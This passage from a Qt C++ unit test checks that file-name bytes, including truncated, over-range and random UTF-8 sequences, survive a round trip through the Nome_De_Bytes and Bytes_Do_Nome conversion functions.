    QTest::newRow("sequência cortada") << QByteArray("\xE2\x82") << QStringLiteral("\xDCE2\xDC82");
    // F4 90 80 80 would be U+110000, one past the last code point.
    QTest::newRow("além de U+10FFFF")
        << QByteArray("\xF4\x90\x80\x80") << QStringLiteral("\xDCF4\xDC90\xDC80\xDC80");
    QTest::newRow("par que termina em DC80")
        << QByteArray("\xF0\x90\x80\x80") << QStringLiteral("\U00010000");
}

// The bytes of any file name come back whole from the name made of them.
void tst_Contatos::nome_de_bytes_e_volta()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, nome);
    QCOMPARE(Nome_De_Bytes(bytes), nome);
    QCOMPARE(Bytes_Do_Nome(nome), bytes);
    // A fixed seed gives the same names in each run, so a failure can be repeated.
    QRandomGenerator aleatorio(1234);
    for (int i = 0; i < 2000; ++i) {
        // The upper bound is not included, so the tail has 1 to 11 bytes; each of them is set by
        // the loop below before it is used.
        QByteArray qualquer(aleatorio.bounded(1, 12), Qt::Uninitialized);
        for (char &c : qualquer)
            c = char(aleatorio.bounded(256));
        // The random tail follows the bytes of the row, so it may complete or break the sequence
        // they end in. Only the round trip can be checked here, as the name itself is not known
        // beforehand.
        QCOMPARE(Bytes_Do_Nome(Nome_De_Bytes(bytes + qualquer)), bytes + qualquer);
    }
}

// The tests need no display. The main made here runs the private slots in the order in which the
// class declares them.
QTEST_GUILESS_MAIN(tst_Contatos)
#include "tst_contatos.moc"
